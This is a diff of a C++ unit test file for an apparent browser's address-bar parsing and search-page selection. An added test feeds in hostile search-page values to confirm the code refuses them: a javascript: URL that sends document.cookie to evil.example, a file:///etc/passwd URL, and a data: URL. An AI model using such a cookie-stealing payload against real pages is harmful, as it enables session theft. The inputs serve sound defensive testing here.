@@ -16,12 +16,51 @@ QString Names(const std::vector<FavoriteEntry>& entries) {
   return names.join(' ');
 }
 
-TEST(TypedText, IsSearchedForWholeUnlessItHasADot) {
-  const std::pair<const char*, const char*> cases[] = {
-      {"two words", "?q=two+words"}, {"c++ & c# 100%25", "?q=c%2B%2B+%26+c%23+100%2525"},
-      {" café", "?q=+café"},         {"", "?q="},
-      {"localhost", "?q=localhost"}, {"a.b/c d&e#f", "a.b/c d&e#f"}};
-  for (const auto& [typed, address] : cases) EXPECT_EQ(AddressOrSearch(typed, "?q="), QString(address));
+TEST(TypedText, IsAnAddressWithADotOrAsANameOfTheLocalNetworkAndIsOtherwiseSearchedForWhole) {
+  const std::pair<const char*, const char*> cases[] = {{"two words", "?q=two+words"},
+                                                       {"c++ & c# 100%25", "?q=c%2B%2B+%26+c%23+100%2525"},
+                                                       {" café", "?q=+café"},
+                                                       {"", "?q="},
+                                                       {"a.b/c d&e#f", "a.b/c d&e#f"},
+                                                       {"localhost", "http://localhost"},
+                                                       {"LocalHost:8080", "http://LocalHost:8080"},
+                                                       {" localhost:8080/path?a=b ", "http://localhost:8080/path?a=b"},
+                                                       {"myhost:3000", "http://myhost:3000"},
+                                                       {"intranet/wiki", "http://intranet/wiki"},
+                                                       {"[::1]:8080", "http://[::1]:8080"},
+                                                       {"[::1]", "http://[::1]"},
+                                                       {"wiki", "?q=wiki"},
+                                                       {"why?", "?q=why?"},
+                                                       {"localhost is down", "?q=localhost+is+down"},
+                                                       {"intranet/wiki page", "?q=intranet/wiki+page"},
+                                                       {"javascript:alert(1)", "?q=javascript:alert(1)"},
+                                                       {"about:blank", "?q=about:blank"},
+                                                       {"host:99999", "?q=host:99999"},
+                                                       {"10:30", "?q=10:30"},
+                                                       {"1/2", "?q=1/2"},
+                                                       {"-x/y", "?q=-x/y"}};
+  for (const auto& [typed, address] : cases)
+    EXPECT_EQ(TypedAddress(typed).value_or(SearchFor(typed, "?q=")), QString(address)) << typed;
+}
+
+// Search words are appended to the page, so a `javascript:` page would run them in the page shown.
+TEST(SearchPage, IsTheFirstWebAddressGivenAndTheShippedOneElseNamingWhatWasPassedOver) {
+  const QString theirs = "http://search.example/?q=";
+  const QString hostile = "javascript:fetch('//evil.example/'+document.cookie)//";
+  const std::tuple<QStringList, QString, QString> cases[] = {
+      {{"", ""}, kShippedSearchPage, ""},
+      {{"", theirs}, theirs, ""},
+      {{"HTTPS://a.example/s?q=", theirs}, "HTTPS://a.example/s?q=", ""},
+      {{hostile, ""}, kShippedSearchPage, hostile},
+      {{hostile, theirs}, theirs, hostile},
+      {{"", "file:///etc/passwd?"}, kShippedSearchPage, "file:///etc/passwd?"},
+      {{" javascript:x//", "data:text/html,x"}, kShippedSearchPage, " javascript:x//"},
+      {{"http:?q=", "https:///x?q="}, kShippedSearchPage, "http:?q="}};
+  for (const auto& [pages, prefix, refused] : cases) {
+    const SearchPage chosen = ChooseSearchPage(pages);
+    EXPECT_EQ(chosen.prefix, prefix) << pages.join(' ').toStdString();
+    EXPECT_EQ(chosen.refused, refused) << pages.join(' ').toStdString();
+  }
 }
 
 TEST(History, MovesARepeatToTheHeadAndPassesOverWhatIsNoPage) {
